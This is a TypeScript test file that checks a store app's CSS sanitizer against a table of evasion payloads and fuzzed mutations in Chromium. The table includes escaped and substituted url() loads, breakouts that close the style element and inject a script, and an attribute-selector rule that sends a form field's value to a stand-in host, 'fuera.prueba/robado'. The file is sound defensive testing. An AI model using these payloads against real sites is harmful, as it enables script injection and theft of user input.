// Evasions of the CSS policy, each reported, cleaned, and the cleaned text
// rendered in Chromium with scripts on: nothing runs and nothing remote loads.
import type { Browser } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { Seguridad } from "../../app/src/renderer/js/ayudas/seguridad";
import { abrirNavegador } from "../ayuda/navegador";
import { azarFijo, mostrarEnTienda } from "../ayuda/tienda";

// In the order the check lists them.
const L = {
  importa: "usa @import",
  fuera: "carga archivos de otro servidor con url()",
  data: "usa un data: que no es una imagen",
  js: "contiene javascript:",
  expr: "usa expression(), behavior o binding",
  etiq: "intenta cerrar o abrir etiquetas <style>/<script>",
  esc: "usa escapes \\XX que pueden camuflar código",
};

// The form field is the one an attribute selector reads, letter by letter.
const CUERPO = '<b>b</b><i>i</i><p>p</p><div class=x>x</div><ul><li>l</li></ul><input name=clave value="a1">';

let nav: Browser;
beforeAll(async () => {
  nav = await abrirNavegador();
});
afterAll(async () => {
  await nav.close();
});

/** Renders style sheets in a store page (scripts on). */
const renderizar = (hojas: readonly string[]) =>
  mostrarEnTienda(nav, hojas.map((h) => `<style>${h}</style>`).join("\n"), CUERPO);

const F = "https://fuera.prueba";

// [case, css, labels found, whether Chromium itself loads from outside with the raw text]
type Fila = [string, string, string[], boolean];

const TABLAS: Record<string, Fila[]> = {
  "strings and comments": [
    [
      "a comment opener inside a string hides nothing",
      `p{content:"/*"} b{background:url(${F}/1.png)} i{content:"*/"}`,
      [L.fuera],
      true,
    ],
    [
      "a fake content: inside another string hides no escape",
      `p{font-family:"content:'"} b{background:url(\\68ttps://fuera.prueba/2.png)} i{font-family:"'"}`,
      [L.fuera, L.esc],
      true,
    ],
    [
      "a tag inside a comment still closes the style element",
      "/* </style><script>ejecutado=1</script> */",
      [L.etiq],
      false,
    ],
    ["a string holding the address loads nothing but is reported", `p{content:"url(${F}/3.png)"}`, [L.fuera], false],
  ],
  escapes: [
    ["escaped url( name", `b{background:\\75rl(${F}/4.png)}`, [L.fuera, L.esc], true],
    ["escaped letter in the middle of url(", `b{background:u\\72l(${F}/5.png)}`, [L.fuera, L.esc], true],
    ["escaped scheme", "b{background:url(\\68ttps://fuera.prueba/6.png)}", [L.fuera, L.esc], true],
    ["escaped @import", `@\\69mport url(${F}/7.css);`, [L.importa, L.fuera, L.esc], true],
    ["escaped tab inside the scheme", 'b{background:url("ht\\9 tps://fuera.prueba/8.png")}', [L.fuera, L.esc], true],
    [
      "escaped line continuation inside the scheme",
      'b{background:url("ht\\\ntps://fuera.prueba/9.png")}',
      [L.fuera, L.esc],
      true,
    ],
  ],
  "rebuilt on removal": [
    ["a tag between the halves of @import", `@imp<style>ort url(${F}/10.css);`, [L.fuera, L.etiq], false],
    ["a tag inside an address", `b{background:url(ht</style>tps://fuera.prueba/11.png)}`, [L.etiq], false],
    ["javascript: between the halves of a word", "b{x:javajavascript:script:y}", [L.js], false],
    ["expression( between the halves of expression(", "b{width:expreexpression(ssion(1))}", [L.expr], false],
    ["a tag between url and its bracket", `b{background:url<script>(${F}/12.png)}`, [L.etiq], false],
  ],
  "image sets and other loaders": [
    ["image-set with a remote string", `b{background:image-set("${F}/13.png" 1x)}`, [L.fuera], true],
    [
      "second entry of -webkit-image-set",
      `b{background:-webkit-image-set("a.png" 1x,"${F}/14.png" 2x)}`,
      [L.fuera],
      false,
    ],
    ["remote font", `@font-face{font-family:f;src:url(${F}/15.woff)} b{font-family:f}`, [L.fuera], true],
    ["protocol-relative address", "b{background:url(//fuera.prueba/16.png)}", [L.fuera], true],
    ["an address behind many blanks", `b{background:url(${" ".repeat(300)}${F}/17.png)}`, [L.fuera], true],
    [
      "another scheme",
      "b{background:url(ftp://fuera.prueba/18.png)} i{background:url(mailto:x@fuera.prueba)}",
      [L.fuera],
      false,
    ],
  ],
  // A string only becomes an address where the browser puts it: every place it may be put from counts.
  substitution: [
    [
      "a custom property used in an image set",
      `b{--u:"${F}/20.png";background-image:image-set(var(--u) 1x)}`,
      [L.fuera],
      true,
    ],
    ["a var() fallback", `b{background-image:image-set(var(--nada,"${F}/21.png") 1x)}`, [L.fuera], true],
    ["an env() fallback", `b{background-image:image-set(env(nada,"${F}/22.png") 1x)}`, [L.fuera], true],
    [
      "an if() branch",
      `b{--a:1;background-image:image-set(if(style(--a:1):"${F}/23.png";else:"a.png") 1x)}`,
      [L.fuera],
      true,
    ],
    [
      "a custom function's result",
      `@function --f(){result:"${F}/24.png"} b{background-image:image-set(--f() 1x)}`,
      [L.fuera],
      true,
    ],
    [
      "a custom function's argument and default",
      `@function --g(--a:"${F}/25.png"){result:var(--a)} b{background-image:image-set(--g() 1x)} i{background-image:image-set(--g("${F}/26.png") 1x)}`,
      [L.fuera],
      true,
    ],
    [
      "a registered property's initial value",
      `@property --p{syntax:"*";inherits:true;initial-value:"${F}/27.png"} b{background-image:image-set(var(--p) 1x)}`,
      [L.fuera],
      true,
    ],
    ["src() with a custom property", `b{--u:"${F}/28.png";background-image:src(var(--u))}`, [L.fuera], false],
    [
      "other properties that take a picture",
      `li{--u:"${F}/29.png";list-style-image:image-set(var(--u) 1x)} i{--u:"${F}/30.png";mask-image:image-set(var(--u) 1x);border:4px solid;border-image:image-set(var(--u) 1x) 4} p{--u:"${F}/31.png";content:image-set(var(--u) 1x)} div{--u:"${F}/32.png";shape-outside:image-set(var(--u) 1x);float:left;width:9px;height:9px} b{--u:"${F}/33.png";cursor:image-set(var(--u) 1x),auto}`,
      [L.fuera],
      true,
    ],
    [
      "inside nesting, @supports, @media and @starting-style",
      `@media all{@supports (color:red){b{& i{--u:"${F}/34.png";background-image:image-set(var(--u) 1x)}}}} @starting-style{p{--u:"${F}/35.png";background-image:image-set(var(--u) 1x)}}`,
      [L.fuera],
      true,
    ],
    [
      "a form field's value read by a selector",
      `input[name=clave][value^="a"]{background:url(//fuera.prueba/robado?a)} input[value^="a1"]{--u:"//fuera.prueba/robado?a1";background-image:image-set(var(--u) 1x)}`,
      [L.fuera],
      true,
    ],
    [
      "two backslashes and a host",
      String.raw`b{--u:"\\\\fuera.prueba/36.png";background-image:image-set(var(--u) 1x)}`,
      [L.fuera, L.esc],
      true,
    ],
    [
      "escaped slashes",
      `b{--u:"\\2f\\2f fuera.prueba/37.png";background-image:image-set(var(--u) 1x)}`,
      [L.fuera, L.esc],
      true,
    ],
    [
      "a scheme after blanks and a tab",
      `b{--u:" \t${F}/38.png";background-image:image-set(var(--u) 1x)}`,
      [L.fuera],
      true,
    ],
    [
      "a data: address that is not a picture",
      `b{--u:"data:text/html,x";background-image:image-set(var(--u) 1x)}`,
      [L.data],
      false,
    ],
  ],
  "breaking out of the style element": [
    ["closing tag and a script", "b{}</style><script>ejecutado=1</script><style>", [L.etiq], false],
    ["closing tag in a string", 'p{content:"</style><script>ejecutado=1</script>"}', [L.etiq], false],
    ["closing tag in capitals with blanks", "b{}</STYLE ><script>ejecutado=1</script>", [L.etiq], false],
  ],
};

const filas = Object.entries(TABLAS).flatMap(([clase, lista]) => lista.map((f) => [clase, ...f] as const));

describe("CSS evasions, read as the browser reads them", () => {
  it.each(filas)("%s: %s", (_clase, _caso, css, labels) => {
    expect(Seguridad.revisarCss(css)).toEqual(labels);
    const limpio = Seguridad.limpiarCss(css);
    expect(Seguridad.revisarCss(limpio)).toEqual([]);
    expect(Seguridad.limpiarCss(limpio)).toBe(limpio);
  });

  it("the raw rows that Chromium loads from outside are real evasions", async () => {
    for (const [, caso, css, , carga] of filas) {
      if (!carga) continue;
      const visto = await renderizar([css]);
      expect(visto.remotas.length, caso).toBeGreaterThan(0);
    }
  });

  it("the breakouts run their script when left alone", async () => {
    const visto = await renderizar(["b{}</style><script>ejecutado=1</script><style>"]);
    expect(visto.ejecutado).toBe(true);
  });

  it("every cleaned row, rendered with scripts on, runs nothing and loads nothing remote", async () => {
    const visto = await renderizar(filas.map(([, , css]) => Seguridad.limpiarCss(css)));
    expect(visto).toEqual({ remotas: [], ejecutado: false });
  });
});

// Each substitution row written again in the ways a sheet may spell the same thing.
const hex = (c: string) => `\\${c.charCodeAt(0).toString(16)} `;
/** The text with `cambiar` applied outside its strings only. */
const fueraDeCadenas = (c: string, cambiar: (x: string) => string) =>
  c
    .split(/("[^"]*")/)
    .map((x, k) => (k % 2 === 0 ? cambiar(x) : x))
    .join("");
const VARIANTES: Array<[string, (css: string) => string, string[]]> = [
  // A custom function or a registered property stays at the top, where it must stand.
  [
    "nested in @media, @supports and a rule",
    (c) =>
      c.replace(
        /^((?:@(?:function|property)[^{]*\{[^}]*\}\s*)*)(.*)$/s,
        "$1@media all{@supports (color:red){html{$2}}}",
      ),
    [],
  ],
  // A form field's value is matched as written: the strings keep theirs but for the scheme.
  ["in capitals", (c) => fueraDeCadenas(c, (x) => x.toUpperCase()).replace(/"[a-z]+:/g, (m) => m.toUpperCase()), []],
  [
    "comments between the tokens",
    (c) =>
      fueraDeCadenas(c, (x) =>
        x
          .replace(/(?<!url)\(/gi, "(/**/")
          .replaceAll(";", "/**/;/**/")
          .replaceAll(":", "/**/:"),
      ),
    [],
  ],
  ["blanks and tabs inside the strings", (c) => c.replace(/"(?=[a-z]+:|\/\/|\\)/gi, '" \t'), []],
  [
    "escaped letters in the strings and the function names",
    (c) =>
      c
        .replace(/"([a-z])/gi, (_m, l) => `"${hex(l)}`)
        .replaceAll("var(", "\\76 ar(")
        .replaceAll("image-set(", "\\69mage-set("),
    [L.esc],
  ],
  ["split over two declarations of the property", (c) => c.replace(/--u:("[^"]*")/g, "--u:none;--u:$1"), []],
];
const sustituciones = TABLAS.substitution.filter(([, , labels]) => labels.includes(L.fuera));
const ORDEN = Object.values(L);
const remotasDe = (css: string) => [...css.matchAll(/fuera\.prueba\/[\w.?]+/gi)].map((m) => m[0].toLowerCase());

describe("the substitution rows, spelt in other ways", () => {
  it.each(VARIANTES)("%s: still found, and cleaned to pass", (_v, variar, mas) => {
    for (const [caso, css, labels] of sustituciones) {
      const v = variar(css);
      const esperadas = [...new Set([...labels, ...mas])].sort((a, b) => ORDEN.indexOf(a) - ORDEN.indexOf(b));
      expect(Seguridad.revisarCss(v), caso).toEqual(esperadas);
      expect(Seguridad.revisarCss(Seguridad.limpiarCss(v)), caso).toEqual([]);
    }
  });

  it.each(VARIANTES)(
    "%s: Chromium loads each row from outside when left alone, and nothing once cleaned",
    async (_v, variar) => {
      const crudas = sustituciones.filter(([, , , carga]) => carga).map(([, css]) => variar(css));
      // One page per row: rows that style the same element would hide each other.
      for (const css of crudas) {
        const pedidas = (await renderizar([css])).remotas.map((u) => u.toLowerCase());
        expect(
          remotasDe(css).some((r) => pedidas.some((u) => u.includes(r))),
          css,
        ).toBe(true);
      }
      expect(await renderizar(crudas.map((c) => Seguridad.limpiarCss(c)))).toEqual({ remotas: [], ejecutado: false });
    },
  );
});

describe("CSS cleaning on random mutations of the rows", () => {
  const azar = azarFijo(20261231);
  const TROZOS = [
    "\\",
    "/*",
    "*/",
    '"',
    "'",
    "<",
    "</style>",
    "(",
    ")",
    ":",
    ";",
    "{",
    "}",
    " ",
    "\t",
    "\n",
    "url(",
    "\\75",
    "\\9 ",
    "@import ",
    "java",
    "script:",
    "expression(",
    "behavior:",
    "//",
    "https:",
    "image-set(",
    ",",
    "var(",
    "env(--a,",
    "--u:",
    "@function --f(){result:",
    "initial-value:",
    '"//',
    "\\2f",
    "\\\\",
    "\\5c ",
    "if(style(--a:1):",
    "&{",
    "@media all{",
  ];
  const mutar = (s: string): string => {
    let t = s;
    for (let k = 1 + azar(4); k > 0; k--) {
      const p = azar(t.length + 1);
      const op = azar(4);
      if (op === 0) t = t.slice(0, p) + TROZOS[azar(TROZOS.length)] + t.slice(p);
      else if (op === 1) t = t.slice(0, p) + t.slice(p + 1 + azar(3));
      else if (op === 2) {
        const q = azar(t.length + 1);
        t = t.slice(0, p) + t.slice(Math.min(p, q), Math.max(p, q)) + t.slice(p);
      } else t = t.slice(0, p) + `\\${t.charCodeAt(p).toString(16)} ` + t.slice(p + 1);
    }
    return t;
  };
  const textos = Array.from({ length: 4000 }, (_, i) => mutar(filas[i % filas.length][2]));

  it("what cleaning keeps passes the check again, and cleaning it again changes nothing", () => {
    for (const t of textos) {
      const limpio = Seguridad.limpiarCss(t);
      expect(Seguridad.revisarCss(limpio), JSON.stringify(t)).toEqual([]);
      expect(Seguridad.limpiarCss(limpio), JSON.stringify(t)).toBe(limpio);
    }
  });

  it("cleaned mutations, rendered with scripts on, run nothing and load nothing remote", async () => {
    for (let i = 0; i < 400; i += 50) {
      const visto = await renderizar(textos.slice(i, i + 50).map((t) => Seguridad.limpiarCss(t)));
      expect(visto).toEqual({ remotas: [], ejecutado: false });
    }
  });
});
